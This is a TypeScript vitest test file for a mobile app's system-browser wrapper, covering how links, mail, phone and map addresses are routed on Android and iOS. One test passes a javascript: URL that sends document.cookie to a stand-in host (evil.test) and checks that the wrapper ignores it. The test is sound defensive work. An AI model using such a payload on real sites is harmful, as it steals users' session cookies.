import { describe, expect, it } from 'vitest';
import { describeSystemBrowserContract } from '../contracts/system-browser.contract';
import { FakeLog } from '../fakes/fake-log';
import { NativeSystemBrowser } from './native-system-browser';
import { FakeBrowserPlugin } from './plugin-fakes/fake-browser-plugin';

/** The app's page; what it is told to navigate to, Capacitor hands to the system's handlers. */
function recordingPage() {
  const assigned: string[] = [];
  return { assigned, location: { assign: (url: string | URL) => assigned.push(String(url)) } };
}

for (const platform of ['android', 'ios'] as const) {
  describeSystemBrowserContract(`native (${platform})`, () => {
    const plugin = new FakeBrowserPlugin();
    const page = recordingPage();
    const handedOut: { url: string; via: 'browser' | 'dialler' }[] = [];
    const browser = new NativeSystemBrowser(
      {
        open: (options) => {
          handedOut.push({ url: options.url, via: 'browser' });
          return plugin.open(options);
        },
      },
      {
        location: {
          assign: (url) => {
            page.location.assign(url);
            const address = String(url);
            // tel: goes to the dialler; mailto: and maps to their apps, system handlers as the
            // browser is.
            handedOut.push({
              url: address,
              via: address.startsWith('tel:') ? 'dialler' : 'browser',
            });
          },
        },
      },
      platform,
    );
    return { browser, handedOut: () => handedOut };
  });
}

describe('NativeSystemBrowser', () => {
  it('opens web pages with the browser plugin and gives mail and telephone to the system', () => {
    const plugin = new FakeBrowserPlugin();
    const page = recordingPage();
    const browser = new NativeSystemBrowser(plugin, page, 'android');
    browser.open('https://api.whatsapp.com/send?text=Not%C3%ADcia');
    browser.open('mailto:atendimento@korval.org.br');
    browser.open('tel:6133214455');
    browser.open('http://site.test/a');
    expect(plugin.opened).toEqual([
      { url: 'https://api.whatsapp.com/send?text=Not%C3%ADcia' },
      { url: 'http://site.test/a' },
    ]);
    expect(page.assigned).toEqual(['mailto:atendimento@korval.org.br', 'tel:6133214455']);
  });

  it.each([
    // Every maps app of the phone is offered the address.
    [
      'android',
      'geo:0,0?q=Rua%20das%20Ac%C3%A1cias%2C%20n%C2%BA%20120%2C%20Centro%2C%20Bras%C3%ADlia%2FDF',
    ],
    // The system opens Apple's maps addresses in Maps, not in a browser's view.
    [
      'ios',
      'https://maps.apple.com/?q=Rua%20das%20Ac%C3%A1cias%2C%20n%C2%BA%20120%2C%20Centro%2C%20Bras%C3%ADlia%2FDF',
    ],
  ] as const)('on %s hands a map to the system as %s', (platform, address) => {
    const plugin = new FakeBrowserPlugin();
    const page = recordingPage();
    const browser = new NativeSystemBrowser(plugin, page, platform);
    browser.openMap('Rua das Acácias, nº 120, Centro, Brasília/DF');
    expect(page.assigned).toEqual([address]);
    expect(plugin.opened).toEqual([]);
  });

  it('logs a page the browser could not open, and only the scheme of an ignored address', async () => {
    const log = new FakeLog();
    const browser = new NativeSystemBrowser(
      { open: () => Promise.reject(new Error('No activity found')) },
      recordingPage(),
      'android',
      log,
    );
    browser.open('https://site.test/');
    browser.open('javascript:fetch("https://evil.test/?"+document.cookie)');
    browser.openMap(' ');
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(log.lines.map((l) => [l.level, l.message, ...l.details.slice(0, 1)])).toEqual([
      ['info', 'System browser: address ignored, scheme', 'javascript'],
      ['info', 'System browser: no address for the map'],
      ['error', 'System browser: the page could not be opened', expect.any(Error)],
    ]);
    expect(log.text()).not.toContain('cookie');
  });
});
